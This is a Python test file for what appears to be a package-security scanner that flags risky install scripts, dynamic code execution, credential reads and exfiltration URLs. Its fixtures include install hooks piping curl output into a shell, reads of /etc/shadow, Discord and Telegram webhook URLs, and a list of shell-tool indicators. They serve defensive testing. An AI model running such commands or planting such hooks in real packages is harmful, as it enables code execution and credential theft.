"""The three analyzers end to end: finding dictionaries, representative cases of each,
malformed manifests, non-ASCII text, and generated inputs."""

import json

import pytest
from hypothesis import given, settings
from hypothesis import strategies as st

from korlo.korlo_core import analyze_package_json, analyze_python_setup, analyze_source_file

KEYS = ["severity", "category", "description", "file", "line", "snippet"]
DASH = "\u2014"

# Unicode White_Space: what snippets are trimmed of (str.strip() would also take \x1c-\x1f).
WHITE_SPACE = "\t\n\v\f\r \x85\xa0\u1680" + "".join(map(chr, range(0x2000, 0x200B))) + \
    "\u2028\u2029\u202f\u205f\u3000"


def truncate(text, limit):
    """The snippet of a line: trimmed, then cut to `limit` bytes at a character boundary."""
    text = text.strip(WHITE_SPACE)
    raw = text.encode()
    if len(raw) <= limit:
        return text
    return raw[:limit].decode("utf-8", "ignore") + "..."


def lines_of(content):
    *ended, last = content.split("\n")
    lines = [line.removesuffix("\r") for line in ended]
    return lines + [last] if last else lines


def rows(findings, filename):
    """(severity, category, description, line, snippet) per finding, after checking the
    dictionary's keys, their order and the file name."""
    out = []
    for f in findings:
        assert list(f) == KEYS
        assert f["file"] == filename
        out.append((f["severity"], f["category"], f["description"], f["line"], f["snippet"]))
    return out


def test_finding_dictionary_keys_values_and_types():
    [line_finding, whole_finding] = analyze_python_setup(
        "x = 1\n  exec(code)  \ns = '" + "\\x41" * 25 + "'\n", "pkg/setup.py")
    assert list(line_finding) == KEYS
    assert line_finding == {"severity": "high", "category": "code_execution",
                            "description": f"exec() call {DASH} dynamic code execution",
                            "file": "pkg/setup.py", "line": 2, "snippet": "exec(code)"}
    assert [type(line_finding[k]) for k in KEYS] == [str, str, str, str, int, str]
    # Absent line and snippet are present as None.
    assert list(whole_finding) == KEYS
    assert whole_finding == {"severity": "high", "category": "obfuscation",
                             "description": "Long hex-encoded string", "file": "pkg/setup.py",
                             "line": None, "snippet": None}


IP = ("high", "network_exfiltration", "Hardcoded IP address in URL")
DISCORD = ("high", "network_exfiltration", "Discord webhook (potential exfiltration)")
TELEGRAM = ("high", "network_exfiltration", "Telegram bot API (potential exfiltration)")
NGROK = ("high", "network_exfiltration", "Ngrok tunnel (potential C2)")

SOURCE_CASES = [
    ("", []),
    ("print('hello')\n", []),
    ("a = 'http://1.2.3.4/x http://5.6.7.8'", [(*IP, 1, "a = 'http://1.2.3.4/x http://5.6.7.8'")]),
    # Rule-major: the row-1 finding on line 5 before the row-2 finding on line 2.
    ("x\nhook('https://discord.com/api/webhooks/1/t')\nx\nx\nget('http://127.0.0.1:8080')\n",
     [(*IP, 5, "get('http://127.0.0.1:8080')"), (*DISCORD, 2, "hook('https://discord.com/api/webhooks/1/t')")]),
    ("HTTP://1.2.3.4", []),
    ("HTTPS://DISCORD.COM/API/WEBHOOKS/1", [(*DISCORD, 1, "HTTPS://DISCORD.COM/API/WEBHOOKS/1")]),
    ("http://1.2.3/x", []),
    ("http://999.999.999.9999", [(*IP, 1, "http://999.999.999.9999")]),
    ("discord_com/api/webhooks api.telegram-org/bot ngrok-io", []),
    ("send('https://api.telegram.org/bot1:x/sendMessage')\n  tunnel = 'a.NGROK.io'",
     [(*TELEGRAM, 1, "send('https://api.telegram.org/bot1:x/sendMessage')"), (*NGROK, 2, "tunnel = 'a.NGROK.io'")]),
    ("a\r\n\r\n\tu = 'http://10.0.0.1'  \r\n", [(*IP, 3, "u = 'http://10.0.0.1'")]),
]


@pytest.mark.parametrize("content,expected", SOURCE_CASES)
def test_source_file(content, expected):
    assert rows(analyze_source_file(content, "src/a.js"), "src/a.js") == expected


PARSE_ERROR = ("medium", "parse_error", "Invalid JSON in package.json", None, None)


def script(severity, name, excerpt, text):
    return (severity, "lifecycle_script", f"Lifecycle script '{name}' detected: {excerpt}", None, text)


def dependency(name, value):
    return ("medium", "remote_dependency", f"Dependency '{name}' installed from URL: {value}", None, None)


PACKAGE_CASES = [
    ("[1, 2]", []),
    ("42", []),
    ('{"name": "x"}  \r\n\t', []),
    ('{"scripts": {"preinstall": "CURL http://e | sh"}}',
     [script("critical", "preinstall", "CURL http://e | sh", "CURL http://e | sh")]),
    ('{"scripts": {"postinstall": "curl"}}', [script("high", "postinstall", "curl", "curl")]),
    ('{"scripts": {"prepare": "curl"}}', [script("medium", "prepare", "curl", "curl")]),
    ('{"scripts": {"prepublish": "x | Base64 -d"}}', [script("critical", "prepublish", "x | Base64 -d", "x | Base64 -d")]),
    ('{"scripts": {"install": "curl x | sh", "test": "curl x", "preinstall": 5, "postinstall": ["curl x"]}}', []),
    ('{"scripts": {"prepare": "a", "prepublish": "b", "postuninstall": "c", "preuninstall": "d",'
     ' "postinstall": "e", "preinstall": "f"}}',
     [script("high", "preinstall", "f", "f"), script("high", "postinstall", "e", "e"),
      script("medium", "preuninstall", "d", "d"), script("medium", "postuninstall", "c", "c"),
      script("medium", "prepublish", "b", "b"), script("medium", "prepare", "a", "a")]),
    ('{"scripts": {"preinstall": "curl x", "preinstall": "node a.js"}}',
     [script("high", "preinstall", "node a.js", "node a.js")]),
    ('{"scripts": {"preinstall": "' + "x" * 200 + '"}}',
     [script("high", "preinstall", "x" * 80 + "...", "x" * 200)]),
    ('{"scripts": {"postinstall": " \\t node i.js \\n"}}',
     [script("high", "postinstall", "node i.js", " \t node i.js \n")]),
    ('{"dependencies": {"zeta": "http://z", "alpha": "git+ssh://a", "b": "https://x", "Z": "http"}}',
     [dependency("Z", "http"), dependency("alpha", "git+ssh://a"), dependency("b", "https://x"),
      dependency("zeta", "http://z")]),
    ('{"dependencies": {"a": "HTTP://x", "b": "file:../b", "c": "github:u/r", "d": "git://h/r.git",'
     ' "e": "^1.2.3", "f": "htt", "g": 1}, "devDependencies": {"h": "http://x"}}', []),
    ('{"dependencies": {"x": "http://a"}, "scripts": {"prepare": "tsc"}}',
     [script("medium", "prepare", "tsc", "tsc"), dependency("x", "http://a")]),
]


@pytest.mark.parametrize("content,expected", PACKAGE_CASES)
def test_package_json(content, expected):
    assert rows(analyze_package_json(content, "pkg/package.json"), "pkg/package.json") == expected


MALFORMED = [
    "",
    " \n\t ",
    "{",
    '{"scripts": {"preinstall": "curl x | sh",}}',
    '{"scripts": {"preinstall": "curl x"}} // hook',
    '/* hook */ {"scripts": {"preinstall": "curl x"}}',
    '\ufeff{"scripts": {"preinstall": "curl x"}}',
    "{'scripts': {}}",
    "{} x",
    "{}\x0c",
    '{"a": NaN}',
    '{"a": "\x01"}',
    '{"a": "\\x41"}',
    "[" * 128 + "]" * 128,
    "[" * 100_000,
]


@pytest.mark.parametrize("content", MALFORMED)
def test_malformed_package_json_is_exactly_one_parse_error(content):
    assert rows(analyze_package_json(content, "package.json"), "package.json") == [PARSE_ERROR]


def test_nesting_up_to_127_levels_is_read():
    nested = "[" * 126 + "]" * 126
    assert analyze_package_json('{"a": ' + nested + ', "scripts": {"preinstall": "x"}}', "p") == \
        analyze_package_json('{"scripts": {"preinstall": "x"}}', "p")


SETUP_CASES = [
    ("", []),
    ("exec(eval(x))", [("high", "code_execution", f"exec() call {DASH} dynamic code execution", 1, "exec(eval(x))"),
                       ("high", "code_execution", f"eval() call {DASH} dynamic code evaluation", 1, "exec(eval(x))")]),
    ("code = compile(src, 'f', 'exec')",
     [("high", "code_execution", f"compile() with exec {DASH} dynamic code execution", 1, "code = compile(src, 'f', 'exec')")]),
    ("subprocess.popen(x)", []),
    ("k = os.environ['K']", [("critical", "credential_access", "Access to credential/config files", 1, "k = os.environ['K']")]),
    ("API_KEY = 'x'\npassword: str", [("medium", "credential_access", "Potential credential harvesting", 1, "API_KEY = 'x'")]),
    ("p = '/etc/passwd'\nopen(p)\nopen('/etc/shadow')",
     [("critical", "system_access", "Reading system credential file", 3, "open('/etc/shadow')")]),
    ("s = '" + "\\x4f" * 24 + "'", []),
    ("s = chr(104) +\n  chr(105)\n  + chr(106) +\r\n chr(107)\n+chr(108)",
     [("high", "obfuscation", "Character code chain detected (string obfuscation)", None, None)]),
    ("s = '" + "A" * 99 + "'", []),
    ("x = 1\neval(x) # " + "a" * 600 + "\n'" + "A" * 100 + "'\nexec(y)\n" + "a" * 500,
     [("high", "code_execution", f"eval() call {DASH} dynamic code evaluation", 2, "eval(x) # " + "a" * 110 + "..."),
      ("high", "code_execution", f"exec() call {DASH} dynamic code execution", 4, "exec(y)"),
      ("medium", "obfuscation", "Long base64-like string", None, None),
      ("low", "obfuscation", f"Extremely long line (610 chars) {DASH} possible obfuscation", 2,
       "eval(x) # " + "a" * 70 + "...")]),
    ("#" + "a" * 600 + "\n " + "#" * 600,
     [("low", "obfuscation", f"Extremely long line (601 chars) {DASH} possible obfuscation", 2, "#" * 80 + "...")]),
    # Each finding's description is made anew: equal ones in a row, then a different one.
    ("a" * 501 + "\n" + "b" * 502 + "\n" + "c" * 502 + "\n" + "d" * 501,
     [("low", "obfuscation", f"Extremely long line ({n} chars) {DASH} possible obfuscation", line, ch * 80 + "...")
      for line, (n, ch) in enumerate([(501, "a"), (502, "b"), (502, "c"), (501, "d")], 1)]),
]


@pytest.mark.parametrize("content,expected", SETUP_CASES)
def test_python_setup(content, expected):
    assert rows(analyze_python_setup(content, "setup.py"), "setup.py") == expected


def test_descriptions_carry_an_em_dash():
    content = "\n".join([
        "exec(a)", "eval(a)", "compile(a, 'f', 'exec')", "subprocess.run(a)", "os.popen(a)",
        "__import__(a)", "base64.b64decode(a)", "codecs.decode(a)", "x" * 501])
    descriptions = [f["description"] for f in analyze_python_setup(content, "setup.py")]
    assert len(descriptions) == 9
    for d in descriptions:
        assert f" {DASH} " in d, d
        assert d.encode().count(b" \xe2\x80\x94 ") == 1, d


NON_ASCII = [
    # analyzer, content, field, expected value: cuts fall on character boundaries.
    (analyze_python_setup, "eval(" + "\u20ac" * 50 + ")", "snippet", "eval(" + "\u20ac" * 38 + "..."),
    (analyze_python_setup, "a" + "\u20ac" * 200, "snippet", "a" + "\u20ac" * 26 + "..."),
    (analyze_python_setup, "\u00e9" * 300, "description", f"Extremely long line (600 chars) {DASH} possible obfuscation"),
    (analyze_python_setup, "\u00e9" * 300, "snippet", "\u00e9" * 40 + "..."),
    (analyze_python_setup, "\u00e9" * 250, "snippet", None),  # 500 bytes: not long, no finding
    (analyze_source_file, "u = 'http://1.2.3.4/" + "\U0001f600" * 40 + "'", "snippet",
     "u = 'http://1.2.3.4/" + "\U0001f600" * 25 + "..."),
    # 72 characters but 123 bytes: the limit counts bytes.
    (analyze_source_file, "u = 'http://1.2.3.4/" + "\u00e9" * 51 + "'", "snippet",
     "u = 'http://1.2.3.4/" + "\u00e9" * 50 + "..."),
    (analyze_package_json, '{"scripts": {"preinstall": "' + "\u00e9" * 50 + ' curl x"}}', "description",
     "Lifecycle script 'preinstall' detected: " + "\u00e9" * 40 + "..."),
    (analyze_package_json, '{"scripts": {"preinstall": "\\u00e9\\ud83d\\ude00 \\u212a"}}', "snippet",
     "\u00e9\U0001f600 \u212a"),
    # Trimming is by Unicode White_Space: U+3000, U+00A0, U+2029 go, U+001C stays.
    (analyze_source_file, "\u3000\u00a0x = 'http://1.2.3.4'\u2029", "snippet", "x = 'http://1.2.3.4'"),
    (analyze_source_file, "\x1cx = 'http://1.2.3.4'", "snippet", "\x1cx = 'http://1.2.3.4'"),
    # Only a line feed ends a line.
    (analyze_source_file, "a\u2028b\x85c\x0bd\x0c\rhttp://1.2.3.4", "line", 1),
    (analyze_python_setup, "\u2028\n\x85\neval(x)", "line", 3),
]


@pytest.mark.parametrize("analyze,content,field,expected", NON_ASCII)
def test_non_ascii_text(analyze, content, field, expected):
    findings = analyze(content, "f")
    if expected is None:
        assert findings == []
        return
    assert findings[-1][field] == expected


@pytest.mark.parametrize("analyze", [analyze_source_file, analyze_python_setup, analyze_package_json])
@pytest.mark.parametrize("filename", ["", "d\u00e9j\u00e0/\U0001f600.py", "a\nb\x00c"])
def test_file_name_is_copied_unchanged(analyze, filename):
    content = '{"scripts": {"prepare": "eval(x) http://1.2.3.4"}}\neval(x) http://1.2.3.4'
    findings = analyze(content, filename)
    assert findings
    assert {f["file"] for f in findings} == {filename}


# Pieces that the analyzers' rules react to, line ends of every kind and characters whose
# UTF-8 form is longer than one byte, so that generated texts reach the interesting paths.
PIECES = st.sampled_from([
    "exec(", "eval (", "compile(x, 'exec')", "subprocess.run(", "os.execvpe(", "__import__(",
    "base64.b64decode(", "codecs.decode(", "requests.get(", "socket.socket(", ".env", "token =",
    "open('/etc/passwd')", "http://1.2.3.4", "https://\u0661.2.3.4", "DISCORD.COM/api/webhooks",
    "api.telegram.org/bot", "ngro\u212a.io", "\\x4f" * 13, "chr(1)+", "'", '"', "A" * 60, "a" * 200,
    "#", "//", "data:image", "\n", "\r", "\r\n", " ", "\t", "\u3000", "\u00e9", "\u20ac",
    "\U0001f600", "\u2028", "\x00",
])
CONTENT = st.one_of(st.text(), st.lists(st.one_of(PIECES, st.text(max_size=3))).map("".join))


def check_line_findings(findings, content, long_line_limit):
    lines = lines_of(content)
    for f in findings:
        assert list(f) == KEYS and f["file"] == "f"
        if f["line"] is None:
            assert f["snippet"] is None
            continue
        assert 1 <= f["line"] <= len(lines)
        line = lines[f["line"] - 1]
        limit = long_line_limit if f["severity"] == "low" else 120
        assert f["snippet"] == truncate(line, limit)


@settings(derandomize=True, deadline=None, max_examples=300)
@given(CONTENT)
def test_any_source_file_content(content):
    findings = analyze_source_file(content, "f")
    check_line_findings(findings, content, None)
    order = [IP[2], DISCORD[2], TELEGRAM[2], NGROK[2]]
    keys = [(order.index(f["description"]), f["line"]) for f in findings]
    assert keys == sorted(set(keys))  # rule-major, then by line, one finding per rule and line


@settings(derandomize=True, deadline=None, max_examples=300)
@given(CONTENT)
def test_any_setup_py_content(content):
    findings = analyze_python_setup(content, "f")
    check_line_findings(findings, content, 80)
    lines = [f["line"] for f in findings if f["severity"] != "low" and f["line"] is not None]
    assert lines == sorted(lines)
    long_lines = [n for n, line in enumerate(lines_of(content), 1)
                  if len(line.encode()) > 500 and not line.startswith(("#", "//"))
                  and "data:image" not in line and "base64," not in line]
    assert [f["line"] for f in findings if f["severity"] == "low"] == long_lines


@settings(derandomize=True, deadline=None, max_examples=300)
@given(st.one_of(CONTENT, st.builds(str.__add__, st.sampled_from(
    ['{"scripts": {"preinstall": "', '{"dependencies": {"a": "http', "[" * 126]), CONTENT)))
def test_any_package_json_content(content):
    findings = analyze_package_json(content, "f")
    for f in findings:
        assert list(f) == KEYS and f["file"] == "f" and f["line"] is None
    if any(f["category"] == "parse_error" for f in findings):
        assert rows(findings, "f") == [PARSE_ERROR]


SCRIPT_NAMES = ["preinstall", "postinstall", "preuninstall", "postuninstall", "prepublish", "prepare"]
INDICATORS = ["curl ", "wget ", "powershell", "cmd /c", "bash -c", "node -e", "python -c", "eval ", "base64"]
SCRIPT_TEXT = st.lists(st.one_of(st.sampled_from(INDICATORS + ["CURL ", "Base64", "\u212a", "\u0130",
                                                               "\U0001f600", " ", "\n"]),
                                 st.text(max_size=4))).map("".join)
VALUE = st.one_of(SCRIPT_TEXT, st.integers(), st.none(), st.lists(st.text(max_size=2), max_size=2))
MANIFEST = st.fixed_dictionaries({}, optional={
    "scripts": st.one_of(st.dictionaries(st.sampled_from(SCRIPT_NAMES + ["install", "test", "Prepare"]), VALUE),
                         VALUE),
    "dependencies": st.one_of(st.dictionaries(st.text(max_size=4), st.one_of(
        st.sampled_from(["http", "https://x", "git+ssh://g", "HTTP://x", "^1.0", "htt"]),
        st.text(max_size=6), st.integers())), VALUE),
    "name": st.text(max_size=5),
})


def expected_findings(manifest):
    out = []
    scripts = manifest.get("scripts")
    if isinstance(scripts, dict):
        for name in SCRIPT_NAMES:
            text = scripts.get(name)
            if not isinstance(text, str):
                continue
            if any(i in text.lower() for i in INDICATORS):
                severity = "critical"
            else:
                severity = "high" if name in ("preinstall", "postinstall") else "medium"
            out.append(script(severity, name, truncate(text, 80), text))
    deps = manifest.get("dependencies")
    if isinstance(deps, dict):
        for name in sorted(deps, key=lambda k: k.encode()):
            value = deps[name]
            if isinstance(value, str) and value.encode()[:4] in (b"git+", b"http"):
                out.append(dependency(name, value))
    return out


@settings(derandomize=True, deadline=None, max_examples=300)
@given(MANIFEST, st.booleans(), st.sampled_from([None, 2]))
def test_generated_manifests(manifest, ensure_ascii, indent):
    # With ensure_ascii, characters beyond the BMP arrive as escaped surrogate pairs.
    content = json.dumps(manifest, ensure_ascii=ensure_ascii, indent=indent)
    assert rows(analyze_package_json(content, "f"), "f") == expected_findings(manifest)
